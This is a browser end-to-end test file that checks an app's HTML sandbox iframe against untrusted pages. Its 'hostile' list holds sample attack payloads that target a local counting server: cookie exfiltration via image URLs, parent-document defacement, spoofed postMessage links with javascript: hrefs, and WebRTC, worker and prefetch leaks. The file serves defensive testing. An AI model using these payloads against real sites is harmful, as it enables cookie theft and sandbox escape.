import { createSocket, type Socket } from 'node:dgram';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { devUrl, launch } from './browser.ts';
import { langs } from './flows.ts';

// A server that counts everything that reaches it: HTTP requests, TCP
// connections (preconnects included) and UDP datagrams (STUN of WebRTC).
let server: Server;
let udp: Socket;
let port = 0;
const counts = { requests: [] as string[], connections: 0, datagrams: 0 };

let browser: Browser;
beforeAll(async () => {
  server = createServer((req, res) => {
    counts.requests.push(req.url ?? '');
    res.setHeader('access-control-allow-origin', '*');
    res.end('hit');
  });
  server.on('connection', () => void counts.connections++);
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  port = (server.address() as AddressInfo).port;
  udp = createSocket('udp4');
  udp.on('message', () => void counts.datagrams++);
  await new Promise<void>((r) => udp.bind(port, '127.0.0.1', r));
  browser = await launch();
});
afterAll(async () => {
  await browser.close();
  udp.close();
  await new Promise((r) => server.close(r));
});

function reset(): void {
  counts.requests = [];
  counts.connections = 0;
  counts.datagrams = 0;
}

type Harness = { setup(lang: string, base: string): string | null; mount(html: string, scripts: boolean): void; unmount(): void; followed(): string[] };

async function harness(lang: string): Promise<Page> {
  const page = await browser.newPage({ viewport: { width: 400, height: 700 } });
  await page.goto(`${devUrl()}/motion.html`);
  // A text, so that the test runner does not rewrite the page's own import.
  await page.evaluate(`import('/e2e/sandbox_harness.tsx').then((m) => { window.__h = m; })`);
  await page.waitForFunction(() => (window as unknown as { __h?: Harness }).__h !== undefined);
  const policy = await page.evaluate(([l, b]) => (window as unknown as { __h: Harness }).__h.setup(l!, b!), [lang, 'https://app.velmo9.com/web-app/preview/']);
  expect(policy).toBe('frame-src https://app.velmo9.com/web-app/preview/');
  return page;
}

async function mount(page: Page, html: string, scripts: boolean): Promise<Frame> {
  await page.evaluate(([h, s]) => (window as unknown as { __h: Harness }).__h.mount(h as string, s as boolean), [html, scripts] as const);
  await page.waitForSelector(`[data-testid="sandbox"][data-ready="true"][data-scripts="${scripts}"]`);
  const handle = await page.$('[data-testid="sandbox-frame"]');
  const frame = await handle!.contentFrame();
  return frame!;
}

const T = () => `http://127.0.0.1:${port}`;

/** Pages that try every road out of the sandbox; each must leave the server untouched. */
const hostile = (): [string, string][] => [
  ['fetch', `<script>fetch('${T()}/fetch').catch(() => {}); fetch('${T()}/fetch2', { mode: 'no-cors' }).catch(() => {});</script>`],
  ['XHR', `<script>try { const x = new XMLHttpRequest(); x.open('GET', '${T()}/xhr'); x.send(); } catch (e) {}</script>`],
  ['WebSocket', `<script>try { new WebSocket('ws://127.0.0.1:${port}/ws'); } catch (e) {} try { new WebSocketStream('ws://127.0.0.1:${port}/wss'); } catch (e) {}</script>`],
  ['EventSource', `<script>try { new EventSource('${T()}/sse'); } catch (e) {}</script>`],
  ['pictures', `<img src="${T()}/img.png"><div style="inline-size:20px;block-size:20px;background:url(${T()}/bg.png)"></div><svg><image href="${T()}/svgimg.png" width="10" height="10"/></svg><picture><source srcset="${T()}/src.png"><img src="data:,"></picture><video src="${T()}/v.mp4" autoplay></video><audio src="${T()}/a.mp3" autoplay></audio>`],
  ['styles', `<link rel="stylesheet" href="${T()}/s.css"><style>@import url(${T()}/i.css);</style>`],
  ['fonts', `<style>@font-face { font-family: X; src: url(${T()}/f.woff2); } body { font-family: X; }</style>text`],
  ['forms', `<form action="${T()}/form" method="post"><input name="a" value="1"><button id="b">go</button></form><script>try { document.forms[0].submit(); } catch (e) {} document.getElementById('b').click();</script>`],
  ['window.open', `<script>try { window.open('${T()}/open'); } catch (e) {}</script><a target="_blank" id="t" href="${T()}/blank">x</a><script>document.getElementById('t').click();</script>`],
  ['top.location', `<script>try { top.location = '${T()}/top'; } catch (e) {} try { parent.location.href = '${T()}/parent'; } catch (e) {}</script>`],
  ['self navigation', `<script>setTimeout(() => { location.href = '${T()}/self'; }, 10);</script>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${T()}/refresh">`],
  [
    'nested frames',
    `<iframe src="${T()}/frame"></iframe><object data="${T()}/obj"></object><embed src="${T()}/embed"><script>try { const f = document.createElement('iframe'); document.body.appendChild(f); f.contentWindow.fetch('${T()}/nested'); } catch (e) {} try { new window[0].RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] }); } catch (e) {}</script>`,
  ],
  [
    'workers',
    `<script>try { new Worker('${T()}/w.js'); } catch (e) {} try { new SharedWorker('${T()}/sw.js'); } catch (e) {} try { new Worker(URL.createObjectURL(new Blob(["fetch('${T()}/blobworker')"]))); } catch (e) {} try { navigator.serviceWorker.register('${T()}/sw'); } catch (e) {}</script>`,
  ],
  ['cookies', `<script>try { document.cookie = 'stolen=1'; } catch (e) {} try { new Image().src = '${T()}/c?' + document.cookie; } catch (e) {}</script>`],
  ['parent.document', `<script>try { parent.document.body.innerHTML = 'PWNED'; } catch (e) {} try { parent.localStorage.setItem('pwned', '1'); } catch (e) {} try { new Image().src = '${T()}/p?' + parent.document.cookie; } catch (e) {}</script>`],
  ['spoofed messages', `<script>parent.postMessage({ channel: 'velmo-sandbox-link', href: 'javascript:alert(1)' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 'data:text/html,x' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 42 }, '*');</script>`],
  [
    'RTCPeerConnection',
    `<script>for (const C of [window.RTCPeerConnection, window.webkitRTCPeerConnection]) { try { const pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] }); pc.createDataChannel('d'); pc.createOffer().then((o) => pc.setLocalDescription(o)); } catch (e) {} }</script>`,
  ],
  ['dns-prefetch', `<link rel="dns-prefetch" href="//127.0.0.1:${port}"><link rel="preconnect" href="${T()}"><link rel="prefetch" href="${T()}/prefetch"><link rel="prerender" href="${T()}/prerender"><link rel="preload" as="image" href="${T()}/preload"><link rel="modulepreload" href="${T()}/mp.js">`],
  ['a ping', `<a id="p" ping="${T()}/ping" href="https://example.com/pinged">pinged</a><script>document.getElementById('p').click();</script>`],
  [
    'other loads',
    `<base href="${T()}/base/"><img src="rel.png"><script src="${T()}/s.js"></script><script>try { navigator.sendBeacon('${T()}/beacon', 'x'); } catch (e) {} import('${T()}/m.js').catch(() => {}); try { eval("fetch('${T()}/eval')"); } catch (e) {}</script><link rel="manifest" href="${T()}/manifest"><link rel="icon" href="${T()}/icon">`,
  ],
];

const navigations = new Set(['self navigation', 'meta refresh', 'top.location']);

describe('the HTML sandbox against hostile pages', () => {
  it('leaves a hit-counting server untouched, scripts on and off, and follows no link by itself', async () => {
    const page = await harness('en');
    const leaks: Record<string, unknown> = {};
    try {
      for (const scripts of [true, false]) {
        for (const [name, html] of hostile()) {
          reset();
          const frame = await mount(page, html, scripts);
          if (name === 'a ping') await frame.click('#p');
          await page.waitForTimeout(450);
          // Desktop Chromium warms a socket for a frame navigation that the page's frame policy then refuses; no request ever
          // follows on it. Everywhere else not even a connection may open.
          const connections = navigations.has(name) ? 0 : counts.connections;
          if (counts.requests.length + connections + counts.datagrams > 0) leaks[`${name} (scripts ${scripts ? 'on' : 'off'})`] = { ...counts };
        }
      }
      expect(leaks).toEqual({});
      // Only the person's own click on the pinged link reached the app, once per mode; no page script's click or spoofed message did.
      expect(await page.evaluate(() => (window as unknown as { __h: Harness }).__h.followed())).toEqual(['https://example.com/pinged', 'https://example.com/pinged']);
      expect(await page.evaluate(() => [document.body.innerHTML.includes('PWNED'), localStorage.getItem('pwned'), document.cookie.includes('stolen')])).toEqual([false, null, false]);
    } finally {
      await page.close();
    }
  });
});

describe.each(langs)('the HTML sandbox (%s)', (lang) => {
  it('keeps page storage in memory within its quota, runs no page script while static, and hands links over', async () => {
    const page = await harness(lang);
    try {
      const running = await mount(
        page,
        `<a id="go" href="https://example.com/x?y=1">go</a><script>
          const out = [typeof RTCPeerConnection, typeof WebSocket, localStorage.length, sessionStorage.length];
          for (let i = 0; i < 64; i++) localStorage.setItem('k' + i, 'v');
          try { localStorage.setItem('k64', 'v'); out.push('no quota'); } catch (e) { out.push(e.name); }
          localStorage.clear();
          try { localStorage.setItem('big', 'x'.repeat(140000)); out.push('no quota'); } catch (e) { out.push(e.name); }
          sessionStorage.setItem('s', '1');
          out.push(localStorage.length, sessionStorage.length);
          document.title = JSON.stringify(out);
        </script>`,
        true,
      );
      expect(JSON.parse(await running.evaluate(() => document.title))).toEqual(['undefined', 'undefined', 0, 0, 'QuotaExceededError', 'QuotaExceededError', 0, 1]);
      await running.click('#go');
      await page.waitForFunction(() => (window as unknown as { __h: Harness }).__h.followed().length === 1);
      expect(running.url()).toBe('about:srcdoc');

      const still = await mount(page, `<script>document.title = 'ran';</script><p onclick="document.title='clicked'" id="p">p</p>`, false);
      await still.click('#p');
      expect(await still.evaluate(() => document.title)).toBe('');

      // A frame that is not the sandbox cannot post a link in its name.
      await page.evaluate(() => {
        const f = document.createElement('iframe');
        f.setAttribute('sandbox', 'allow-scripts');
        f.srcdoc = `<script>parent.postMessage({ channel: 'velmo-sandbox-link', href: 'https://example.com/foreign' }, '*');</script>`;
        document.body.appendChild(f);
      });
      await page.waitForTimeout(300);
      expect(await page.evaluate(() => (window as unknown as { __h: Harness }).__h.followed())).toEqual(['https://example.com/x?y=1']);
    } finally {
      await page.close();
    }
  });

  it('turns scripts off for good and empties the page when the app leaves the foreground', async () => {
    const page = await harness(lang);
    try {
      await mount(page, `<p id="alive">alive</p><script>setInterval(() => { document.title = String(Date.now()); }, 20);</script>`, true);
      await page.evaluate(() => {
        Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => 'hidden' });
        document.dispatchEvent(new Event('visibilitychange'));
      });
      await page.waitForFunction(() => {
        const f = document.querySelector<HTMLIFrameElement>('[data-testid="sandbox-frame"]');
        return f !== null && !f.srcdoc.includes('alive');
      });
      const frame = await (await page.$('[data-testid="sandbox-frame"]'))!.contentFrame();
      await page.waitForTimeout(100);
      expect(await frame!.evaluate(() => [document.body.innerHTML, document.title])).toEqual(['', '']);

      // A page asked to run while the app is in the background never loads.
      await page.evaluate(() => (window as unknown as { __h: Harness }).__h.mount('<p id="late">late</p><script>document.title = "ran"</script>', true));
      await page.waitForTimeout(300);
      expect(await page.$$eval('[data-testid="sandbox-frame"]', (fs) => fs.map((f) => (f as HTMLIFrameElement).srcdoc.includes('late')))).not.toContain(true);
    } finally {
      await page.close();
    }
  });
});
